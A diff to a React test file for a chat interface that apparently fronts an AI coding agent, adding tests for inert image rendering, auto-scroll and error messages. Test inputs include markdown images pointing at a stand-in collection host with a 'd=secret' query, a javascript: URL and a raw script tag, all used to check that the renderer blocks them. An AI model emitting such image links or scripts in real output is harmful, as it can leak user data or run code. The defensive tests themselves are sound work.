@@ -69,6 +69,19 @@ describe("Markdown", () => {
     expect(container.querySelector("section[data-footnotes]")).not.toBeNull();
   });
 
+  it.each([
+    ["![chart](https://collect.example/?d=secret)", "Image: chart (https://collect.example/?d=secret)", "https://collect.example/?d=secret"],
+    ["![](https://collect.example/p.png)", "Image: https://collect.example/p.png", "https://collect.example/p.png"],
+    ["![x][ref]\n\n[ref]: https://collect.example/r", "Image: x (https://collect.example/r)", "https://collect.example/r"],
+    ["![pic](javascript:alert(2))", "Image: pic (no address)", null],
+  ])("shows the image %j as a link that loads nothing by itself", (md, label, href) => {
+    const { container } = render(<Markdown text={md} />);
+    expect(container.querySelector("img")).toBeNull();
+    const shown = container.querySelector("[data-image-link]")!;
+    expect(shown.textContent).toBe(label);
+    expect(shown.getAttribute("href")).toBe(href);
+  });
+
   it("never turns raw HTML from a stream line into elements", () => {
     const hostile = [
       "<script>window.__owned = 1</script>",
@@ -133,7 +146,8 @@ describe("message list", () => {
     const list = screen.getByTestId("chat-messages");
     Object.defineProperty(list, "scrollHeight", { value: 1000, configurable: true });
     Object.defineProperty(list, "clientHeight", { value: 300, configurable: true });
-    const scrollToOffset = (top: number) => {
+    const scrollToOffset = (top: number, person = true) => {
+      if (person) fireEvent.wheel(list);
       list.scrollTop = top;
       fireEvent.scroll(list);
     };
@@ -142,6 +156,12 @@ describe("message list", () => {
     scrollTo.mockClear();
     rerender(<MessageList messages={messages} streaming currentBlocks={blocks} />);
     expect(scrollTo).toHaveBeenLastCalledWith({ top: 1000, behavior: "smooth" });
+
+    // The list's own smooth scrolling passes far from the end: it keeps following.
+    scrollToOffset(100, false);
+    scrollTo.mockClear();
+    rerender(<MessageList messages={[...messages, msg(4)]} streaming currentBlocks={[]} />);
+    expect(scrollTo).toHaveBeenCalledTimes(1);
 
     scrollToOffset(649); // 51 px from the end
     scrollTo.mockClear();
@@ -194,6 +214,26 @@ describe("ChatView", () => {
     expect(bridge.callsOf("abort_chat").map((c) => c.args)).toEqual([{ sessionId: id }]);
     expect(screen.queryByText("partial reply")).toBeNull();
     expect(screen.getByText("long task")).toBeTruthy();
+    expect(screen.getByRole("status").textContent).toBe("Stopped");
+  });
+
+  it("a failing agent's turn ends with its error, and a failed send keeps the text", async () => {
+    render(<ChatView projectId="p1" projectPath="/p" />);
+    await sendFromInput("hello");
+    const id = sessionId();
+    act(() => {
+      bridge.fire(`chat-error-${id}`, { session_id: id, line: "  API key missing  " });
+      bridge.fire(`chat-done-${id}`, { session_id: id, exit_code: 1 });
+    });
+    expect((await screen.findByRole("alert")).textContent).toBe("API key missing");
+    expect(screen.getByRole("button", { name: "Send" })).toBeTruthy();
+
+    bridge.fail("send_chat_message", { type: "NotInstalled", message: "Failed to spawn claude" });
+    type("try again");
+    fireEvent.keyDown(textarea(), { key: "Enter" });
+    await waitFor(() => expect(screen.getAllByRole("alert")).toHaveLength(2));
+    expect(screen.getAllByRole("alert")[1]!.textContent).toBe("Couldn't send the message: Failed to spawn claude");
+    await waitFor(() => expect(textarea().value).toBe("try again"));
   });
 
   it("taken down mid-turn it aborts the turn, and shown again it starts an empty conversation", async () => {
